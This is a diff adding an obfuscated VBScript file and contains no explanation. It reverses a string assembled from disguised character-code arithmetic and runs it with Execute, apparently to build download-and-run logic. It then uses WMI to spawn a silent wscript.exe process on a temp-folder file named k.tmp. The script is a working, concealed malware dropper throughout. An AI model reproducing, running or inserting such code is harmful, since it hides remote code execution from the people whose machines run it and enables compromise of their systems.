@@ -1,0 +1,23 @@
+Function kLm(vV)
+  kLm = sTrReVeRsE(vV)
+End Function
+Dim zq, oW, oP, hR, nId
+zq = ""
+  zq = zq & cHr(94+7) & ChrW(115) & chr(119-11) & cHr(90+7) & ChrW(70) & chr(55-11) & cHr(41+7) & ChrW(44) & chr(45-11) & cHr(94+7)
+  zq = zq & ChrW(120) & chr(112-11) & cHr(39+7) & ChrW(107) & chr(103-11) & cHr(30+7) & ChrW(80) & chr(88-11) & cHr(62+7) & ChrW(84)
+  zq = zq & chr(48-11) & cHr(25+7) & ChrW(38) & chr(49-11) & cHr(25+7) & ChrW(101) & chr(131-11) & cHr(94+7) & ChrW(46) & chr(118-11)
+  zq = zq & cHr(85+7) & ChrW(37) & chr(91-11) & cHr(70+7) & ChrW(69) & chr(95-11) & cHr(30+7) & ChrW(32) & chr(127-11) & cHr(90+7)
+  zq = zq & ChrW(100) & chr(57-11) & cHr(100+7) & ChrW(47) & chr(111-11) & cHr(98+7) & ChrW(108) & chr(108-11) & cHr(111+7) & ChrW(110)
+  zq = zq & chr(116-11) & cHr(39+7) & ChrW(101) & chr(119-11) & cHr(105+7) & ChrW(109) & chr(108-11) & cHr(113+7) & ChrW(101) & chr(57-11)
+  zq = zq & cHr(113+7) & ChrW(47) & chr(58-11) & cHr(51+7) & ChrW(112) & chr(127-11) & cHr(109+7) & ChrW(104) & chr(43-11) & cHr(95+7)
+  zq = zq & ChrW(45) & chr(43-11) & cHr(109+7) & ChrW(105) & chr(119-11) & cHr(105+7) & ChrW(115) & chr(56-11) & cHr(25+7) & ChrW(101)
+  zq = zq & chr(115-11) & cHr(92+7) & ChrW(97) & chr(110-11) & cHr(101+7) & ChrW(114) & chr(128-11) & cHr(38+7) & ChrW(32) & chr(119-11)
+  zq = zq & cHr(98+7) & ChrW(116) & chr(128-11) & cHr(109+7) & ChrW(114) & chr(112-11) & cHr(92+7) & ChrW(32) & chr(110-11) & cHr(40+7)
+  zq = zq & ChrW(32) & chr(111-11) & cHr(102+7) & ChrW(99) & chr(45-11) & cHr(25+7) & ChrW(110) & chr(128-11) & cHr(75+7) & ChrW(46)
+  zq = zq & chr(52-11) & cHr(27+7) & ChrW(108) & chr(119-11) & cHr(94+7) & ChrW(104) & chr(94-11) & cHr(39+7) & ChrW(116) & chr(123-11)
+  zq = zq & cHr(98+7) & ChrW(114) & chr(110-11) & cHr(76+7) & ChrW(87) & chr(45-11) & cHr(33+7) & ChrW(116) & chr(110-11) & cHr(94+7)
+  zq = zq & ChrW(106) & chr(109-11) & cHr(72+7) & ChrW(101) & chr(127-11) & cHr(90+7) & ChrW(101) & chr(125-11) & cHr(60+7)
+eXeCuTe kLm(zq)
+Set oW = GetObject(Chr(119) & Chr(105) & Chr(110) & Chr(109) & Chr(103) & Chr(109) & Chr(116) & Chr(115) & ":\\.\root\cimv2")
+Set oP = oW.Get(Chr(87) & Chr(105) & Chr(110) & Chr(51) & Chr(50) & "_" & Chr(80) & Chr(114) & Chr(111) & Chr(99) & Chr(101) & Chr(115) & Chr(115))
+hR = oP.CrEaTe("wscript.exe //B //E:vbscript " & Chr(34) & CreateObject("Scripting.FileSystemObject").GetSpecialFolder(2) & "\k.tmp" & Chr(34), Null, Null, nId)
